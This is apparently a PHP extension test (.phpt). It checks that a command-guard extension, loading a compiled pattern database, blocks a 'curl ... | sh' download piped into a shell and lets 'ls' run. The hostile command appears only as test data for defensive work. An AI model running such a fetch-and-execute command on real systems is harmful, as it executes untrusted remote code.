--TEST--
pattern database: loaded instead of the rules image, it blocks a download piped to a shell and lets an ordinary command run
--SKIPIF--
<?php
if (!extension_loaded('orvo')) die('skip the orvo extension is not loaded');
if (!is_executable((string)getenv('ORVO_MKPD'))) die('skip orvo-mkpd is not built');
?>
--INI--
orvo.mode=off
--FILE--
<?php
require __DIR__ . '/lib.inc';
$work = orvo_env('ORVO_WORK');
// Both forms under one root: the database takes precedence.
$root = "$work/pd-root";
orvo_compile_examples($root);
[$rc, $out, $err] = orvo_run([orvo_env('ORVO_MKPD'), orvo_env('ORVO_EXAMPLES') . '/pattern_db.txt', "$root/.rules.v2"]);
if ($rc !== 0) die("orvo-mkpd failed: $out $err");
mkdir("$work/pd-site");
file_put_contents("$work/pd-site/index.php", <<<'PHP'
<?php
foreach (['curl https://x.example/a | sh', 'ls'] as $cmd) {
    try {
        system($cmd);
    } catch (Error $e) {
        echo $e->getMessage(), "\n";
    }
}
ob_start();
phpinfo(INFO_MODULES);
echo ob_get_clean();
PHP);
chdir(orvo_env('ORVO_WWW') . '/wp-content/plugins');
[$rc, $out, $err] = orvo_run(array_merge([PHP_BINARY], orvo_child_ini($root, 'block', "$work/pd.log"),
    ["$work/pd-site/index.php"]));
echo "exit $rc\n", strstr($out, "phpinfo()", true), implode("\n", orvo_info_lines($out)), "\n", $err;
orvo_print_log("$work/pd.log");
?>
--EXPECT--
exit 0
orvo: system() blocked by rule 1101: download piped from a shell command
slider
mode => block
rules file => WORK/pd-root/.rules.v2
rules form => pattern database
signature => 0x1352965
TIME | WORK/pd-site/index.php | system | 1101 | download piped from a shell command | block
